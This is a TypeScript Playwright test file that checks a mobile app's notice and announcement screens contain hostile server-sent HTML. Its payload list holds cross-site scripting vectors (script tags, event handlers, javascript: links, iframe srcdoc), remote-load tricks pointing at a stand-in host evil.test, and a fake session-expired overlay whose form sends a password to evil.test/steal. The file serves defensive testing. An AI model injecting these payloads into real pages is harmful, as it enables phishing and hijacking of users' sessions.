import { describe, expect, it } from 'vitest'
import type { Page, Route } from 'playwright-core'
import { appUrl, openAddress, openApp, resetTenant, signIn, tenantUrl, useBrowser, waitForPath } from './harness'

useBrowser()

// Bodies a hostile or careless server could send. None may run, cover the screen, or make the
// phone ask another host for anything.
const EVIL = 'http://evil.test'
const HOSTILE: Array<[string, string]> = [
  [
    'a full-screen overlay posing as an expired session',
    `<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#fff"><h2>会话已过期</h2><form action="${EVIL}/steal"><input type="password" placeholder="请输入密码"><button>重新登录</button></form></div><p>正文</p>`,
  ],
  [
    'layers pulled over the screen by class, offsets and margins',
    `<div class="van-overlay">遮罩</div><div style="position:absolute;top:-2000px;left:-2000px;width:5000px;height:5000px;background:#000">盖住</div><div style="margin:-1000px -1000px 0;height:3000px;background:red">负边距</div><p>正文</p>`,
  ],
  [
    'remote loads through CSS, srcset, backgrounds, posters and media',
    `<p style="background:url(${EVIL}/css.png)">背景</p><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="${EVIL}/srcset.png 2x"><table background="${EVIL}/table.png"><tbody><tr><td style="background-image:image-set('${EVIL}/set.png' 1x)">格</td></tr></tbody></table><video poster="${EVIL}/poster.png" src="${EVIL}/v.mp4"></video><audio src="${EVIL}/a.mp3" autoplay></audio><svg><image href="${EVIL}/svg.png"></image></svg><ul style="list-style:url(${EVIL}/li.png)"><li>正文</li></ul>`,
  ],
  [
    'scripts and event handlers',
    `<script>window.__pwned='script'</script><img src="x" onerror="window.__pwned='onerror'"><svg onload="window.__pwned='svg'"></svg><details open ontoggle="window.__pwned='toggle'"><summary>s</summary></details><iframe srcdoc="<script>parent.__pwned='frame'</script>"></iframe><object data="${EVIL}/o.swf"></object><p>正文</p>`,
  ],
  [
    'script links',
    `<p><a id="evil-link" href="javascript:window.__pwned='link'">查看</a> <a href=" JaVaScRiPt:window.__pwned='link2'">再看</a></p><map name="m"><area id="evil-area" shape="default" href="javascript:window.__pwned='area'"></map><p>正文</p>`,
  ],
]

/** Answers the detail request of one screen with the hostile body that the asked id numbers, on
 * the record of a seeded notice. */
async function feedBodies(page: Page, path: string, idField: string, seeded: string | number, put: (data: Record<string, unknown>, html: string) => void) {
  await page.route(`**/${path}`, async (route: Route) => {
    const body = JSON.parse(route.request().postData() || '{}')
    const asked = body[idField]
    const response = await route.fetch({ postData: JSON.stringify({ ...body, [idField]: seeded }) })
    const reply = await response.json()
    if (reply.Data) put(reply.Data, HOSTILE[Number(asked)]?.[1] ?? '')
    await route.fulfill({ response, json: reply })
  })
}

/** The body is on show: nothing ran, nothing outside its box is covered, the page still answers. */
async function expectContained(page: Page) {
  await page.locator('.rich-html').first().waitFor()
  await page.getByText('正文').first().waitFor()
  for (const link of ['#evil-link', '#evil-area']) {
    if (await page.locator(link).count()) await page.locator(link).dispatchEvent('click')
  }
  await page.waitForTimeout(300)
  const found = await page.evaluate(() => {
    const box = document.querySelector('.rich-html')!.getBoundingClientRect()
    const covered: string[] = []
    for (let x = 5; x < innerWidth; x += 40) {
      for (let y = 5; y < innerHeight; y += 40) {
        const inside = x >= box.left && x <= box.right && y >= box.top && y <= box.bottom
        const hit = document.elementFromPoint(x, y)
        if (!inside && hit?.closest('.rich-html')) covered.push(`${x},${y}`)
      }
    }
    return { pwned: (window as unknown as { __pwned?: string }).__pwned ?? null, covered, forms: document.querySelectorAll('.rich-html input, .rich-html form').length }
  })
  expect(found).toEqual({ pwned: null, covered: [], forms: 0 })
}

async function walkBodies(page: Page, screen: (i: number) => string) {
  for (let i = 0; i < HOSTILE.length; i++) {
    await openAddress(page, screen(i))
    await expectContained(page).catch((err) => {
      throw new Error(`${HOSTILE[i][0]}: ${err.message}`)
    })
    await page.goBack()
  }
}

function hostsAsked(page: Page): string[] {
  const ours = new Set([new URL(appUrl()).host, new URL(tenantUrl()).host])
  const others: string[] = []
  page.on('request', (req) => {
    const url = new URL(req.url())
    if (/^https?:$/.test(url.protocol) && !ours.has(url.host)) others.push(req.url())
  })
  return others
}

describe('server HTML that means harm', () => {
  it('shows every hostile body of an operator notification contained, with nothing run and nothing fetched elsewhere', async () => {
    await resetTenant()
    const page = await openApp()
    const others = hostsAsked(page)
    await signIn(page)
    await waitForPath(page, 'pages/system/home/newindex')
    await feedBodies(page, 'didiv/rarudoveriz/GetNotificationInfo', 'ID', 'TZ20261224001', (d, html) => (d.content = html))
    await walkBodies(page, (i) => `pages/system/home/xiangqing?index=${i}`)
    expect(others).toEqual([])
  })

  it('shows every hostile body of a company announcement contained, and its back arrow still answers', async () => {
    await resetTenant()
    const page = await openApp()
    const others = hostsAsked(page)
    await signIn(page)
    await waitForPath(page, 'pages/system/home/newindex')
    await feedBodies(page, 'App/AppSystemNotice/SystemNoticeReadDetails', 'NoticeID', 301, (d, html) => (d.NoticeInfo = html))
    await walkBodies(page, (i) => `pages/system/home/tongzhixiangqing?id=${i}`)
    // The title bar above the worst of them is still the app's own.
    await page.evaluate(() => (window.location.hash = '#/pages/system/home/tongzhixiangqing?id=0'))
    await expectContained(page)
    await page.getByRole('button', { name: '返回' }).locator('visible=true').first().click()
    await waitForPath(page, 'pages/system/home/newindex')
    expect(others).toEqual([])
  })
})
